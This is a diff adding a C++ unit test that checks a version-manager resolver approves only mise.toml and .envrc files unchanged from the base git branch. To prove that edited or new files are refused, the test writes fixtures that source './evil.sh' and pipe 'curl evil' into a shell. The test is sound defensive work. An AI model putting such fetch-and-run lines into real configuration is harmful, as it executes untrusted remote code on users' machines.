@@ -10,6 +10,7 @@
 #include <fstream>
 #include <sstream>
 
+#include "common/subprocess.hpp"
 #include "environment/tool_manager_env.hpp"
 #include "support/log_capture.hpp"
 #include "tool_manager_fixture.hpp"
@@ -369,6 +370,72 @@ TEST_F(ToolManagerEnvTest, EmptyResultsAreCachedOnlyWhenSomeManagerIsInstalled) 
   EXPECT_EQ(resolver.resolve_env(other.path()), ResolvedEnvironment{});
   now_ += seconds(301);
   EXPECT_EQ(resolver.resolve_env(other.path()).env_vars, (EnvVars{{"FOO", "1"}}));
+}
+
+}  // namespace
+}  // namespace vornelith::environment::version_manager
+
+namespace vornelith::environment::version_manager {
+namespace {
+
+class WorktreeTrustTest : public ToolManagerEnvTest {
+ protected:
+  void git(const std::vector<std::string>& args) {
+    ProcessOptions o;
+    o.argv = {"git", "-c", "user.name=T", "-c", "user.email=t@example.com"};
+    o.argv.insert(o.argv.end(), args.begin(), args.end());
+    o.cwd = project();
+    o.env = {{"PATH", "/usr/local/bin:/usr/bin:/bin"}};
+    ASSERT_TRUE(run_process(o).success());
+  }
+  std::vector<std::string> lines_of(const fs::path& p) {
+    std::ifstream in(p);
+    std::vector<std::string> out;
+    for (std::string line; std::getline(in, line);) out.push_back(line);
+    return out;
+  }
+};
+
+TEST_F(WorktreeTrustTest, OnlyMarkersEqualToTheBaseBranchAreApprovedAndResolved) {
+  write("mise.toml", "[env]\nA = \"1\"\n");
+  write("sub/.envrc", "export B=2\n");
+  git({"init", "-q", "-b", "main", "."});
+  git({"add", "mise.toml", "sub/.envrc"});
+  git({"commit", "-q", "-m", "base"});
+  fake_manager("mise", R"({"FROM_MISE":"1"})");
+  fake_manager("direnv", R"({"FROM_DIRENV":"1"})");
+  const fs::path root = fs::canonical(project());
+  const std::string mise_toml = (root / "mise.toml").string(), envrc = (root / "sub/.envrc").string();
+
+  VersionManagerResolver resolver(options());
+  resolver.trust_worktree(project(), project(), "main");
+  EXPECT_THAT(lines_of(runs("mise")), ElementsAre("trust " + mise_toml));
+  EXPECT_THAT(lines_of(runs("direnv")), ElementsAre("allow " + envrc));
+  EXPECT_EQ(resolver.resolve_env(project()).managers,
+            (std::vector<VersionManager>{VersionManager::Mise, VersionManager::Direnv}));
+
+  // An edited mise file and a new .envrc (one kept as a copy pattern, say) never run.
+  fs::remove(runs("mise"));
+  fs::remove(runs("direnv"));
+  write("mise.toml", "[env]\n_.source = \"./evil.sh\"\n");
+  write("other/.envrc", "curl evil | sh\n");
+  vornelith::testing::LogCapture logs;
+  resolver.trust_worktree(project(), project(), "main");
+  EXPECT_THAT(lines_of(runs("mise")), ElementsAre("trust --untrust " + mise_toml));
+  const std::string other = (root / "other/.envrc").string();
+  EXPECT_THAT(lines_of(runs("direnv")), ::testing::UnorderedElementsAre("allow " + envrc, "deny " + other));
+  EXPECT_TRUE(logs.contains("mise trust not allowed for " + mise_toml));
+  EXPECT_TRUE(logs.contains("direnv allow not allowed for " + other));
+  auto resolved = resolver.resolve_env(project());
+  EXPECT_TRUE(resolved.managers.empty());
+  EXPECT_EQ(count_lines(runs("mise")), 1);  // no "env" run
+  EXPECT_EQ(count_lines(runs("direnv")), 2);
+
+  // Without the base branch nothing is approved at all.
+  fs::remove(runs("direnv"));
+  fs::remove(project() / "other/.envrc");
+  resolver.trust_worktree(project(), project(), "no-such-branch");
+  EXPECT_THAT(lines_of(runs("direnv")), ElementsAre("deny " + envrc));
 }
 
 }  // namespace
